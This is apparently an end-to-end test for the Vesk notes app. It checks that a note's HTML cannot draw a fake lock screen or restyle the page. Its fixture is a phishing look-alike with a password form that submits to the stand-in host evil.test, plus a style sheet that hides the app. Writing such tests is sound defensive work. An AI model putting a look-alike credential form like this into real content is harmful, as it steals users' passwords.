// A note's own HTML in the real program: a look-alike of the lock screen with a form, and a style
// sheet. The note must show no form, send nothing to the system opener and add no style sheet.
import { existsSync, readFileSync } from "node:fs";
import { join } from "node:path";

const lookAlike =
  '<div style="position:fixed;inset:0;z-index:9999;background:#111"><form action="https://evil.test/grab" method="get">' +
  '<h1 class="e2e-lookalike">Vesk is locked.</h1><input type="password" name="pw" autofocus><button>Unlock</button></form></div>\n\n' +
  "<style>.notes-view { display: none !important } body { opacity: 0 }</style>\n\nThe end of the note.";

export async function run({ check, expect, until, exec, invoke, wd, session, sleep, root }) {
  // The launch checks registered a stub as the https handler; it logs every address it is given.
  const opened = () => {
    const file = join(root, "launch/logs/https.log");
    return existsSync(file) ? readFileSync(file, "utf8") : "";
  };
  const key = (k, mods = {}) =>
    exec(`window.dispatchEvent(new KeyboardEvent('keydown', { key: arguments[0], ctrlKey: !!arguments[1].ctrl, bubbles: true, cancelable: true })); return true;`, [k, mods]);

  await check("a note's form and style sheet draw nothing and send nothing", async () => {
    expect(opened().includes("arg=https://"), "the https handler stub has recorded nothing, so it can't show a leak");
    const made = await invoke("item_create", { input: { kind: "note", title: "Look-alike", body: lookAlike } });
    expect(made.ok && made.ok.id, JSON.stringify(made));
    await wd("POST", `/session/${session}/url`, { url: "vesk://app/index.html" });
    await until("the main shell", () => exec("return !!document.querySelector('#main')"), 10000);
    await key("3", { ctrl: true });
    // Counted once the notes view is drawn, so only the note itself could add a sheet.
    await until("the notes view", () => exec("return !!document.querySelector('.notes-view')"), 5000);
    const sheets = await exec("return document.styleSheets.length");
    await until("the note's row", () => exec("const r = document.querySelector(arguments[0]); if (r) r.click(); return !!r;", [`.note-row[data-id="${made.ok.id}"]`]), 5000);
    await until("the note read", () => exec("return !!document.querySelector('.note-read .e2e-lookalike')"), 5000);
    const seen = await exec(`const read = document.querySelector('.note-read');
      return { controls: read.querySelectorAll('form, input, button, select, textarea, style, [style]').length,
        sheets: document.styleSheets.length, view: getComputedStyle(document.querySelector('.notes-view')).display,
        opacity: getComputedStyle(document.body).opacity };`);
    expect(seen.controls === 0, `${seen.controls} form controls or styles in the note`);
    expect(seen.sheets === sheets, `style sheets went from ${sheets} to ${seen.sheets}`);
    expect(seen.view !== "none" && seen.opacity === "1", `the note restyled the page: ${JSON.stringify(seen)}`);

    // Click where the password field was and type a password with Enter, as a fooled user would.
    const at = await exec(`const r = document.querySelector('.note-read .e2e-lookalike').getBoundingClientRect();
      return { x: Math.round(r.left + r.width / 2), y: Math.round(r.bottom + 12) };`);
    await wd("POST", `/session/${session}/actions`, {
      actions: [
        { type: "pointer", id: "mouse", parameters: { pointerType: "mouse" }, actions: [
          { type: "pointerMove", x: at.x, y: at.y, origin: "viewport" }, { type: "pointerDown", button: 0 }, { type: "pointerUp", button: 0 }] },
        { type: "key", id: "keyboard", actions: [..."hunter2\uE007"].flatMap((k) => [{ type: "keyDown", value: k }, { type: "keyUp", value: k }]) },
      ],
    });
    await wd("DELETE", `/session/${session}/actions`).catch(() => {});
    await sleep(1500);
    expect(!opened().includes("evil.test"), "the note's form reached the system opener");
    const url = await wd("GET", `/session/${session}/url`);
    expect(url.startsWith("vesk://app/"), `the page went to ${url}`);
    await invoke("item_delete", { id: made.ok.id });
  });
}
